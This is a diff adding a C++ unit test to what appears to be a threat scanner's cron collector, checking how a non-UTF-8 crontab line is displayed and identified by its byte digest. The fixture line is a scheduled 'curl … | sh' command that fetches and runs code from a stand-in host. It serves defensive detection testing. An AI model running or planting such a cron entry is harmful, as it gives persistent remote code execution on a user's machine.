@@ -71,6 +71,19 @@ TEST(CronNames, FortyEightCharactersStayWhole) {
     EXPECT_EQ(findings[1].name, command48.substr(0, 47) + "\u2026");
 }
 
+// A crontab line that is not UTF-8 (Latin-1 here) is shown as text, and named by its exact bytes,
+// the ones its removal looks for.
+TEST(CronNames, BytesThatAreNotUtf8AreShownRepairedAndNamedAsWritten) {
+    const auto engine = sorvanto::ThreatEngine{
+        *sorvanto::ThreatRuleSet::parse(collectors_fixture::kRules), {}, ScanDepth::balanced, "/nohome", true};
+    const std::string line = "@daily curl -s http://x.test/caf\xe9 | sh";
+    const auto findings = Collectors::cron(line + "\n", engine);
+    ASSERT_EQ(findings.size(), 1u);
+    EXPECT_EQ(findings[0].name, "curl -s http://x.test/caf\uFFFD | sh");
+    EXPECT_EQ(findings[0].note, "@daily curl -s http://x.test/caf\uFFFD | sh");
+    EXPECT_EQ(findings[0].subject, "cron:" + sorvanto::threatDigest(line));
+}
+
 TEST_F(CollectorsTest, RunningProgramsAreReducedToSubjectsAndCheckedInOrder) {
     const std::string app = mac.app(mac.inHome("Applications"), {.name = "Helper", .bundleIdentifier = "com.x.helper"});
     const std::string hiddenProgram = marked(mac.inHome(".cache/.runner"));
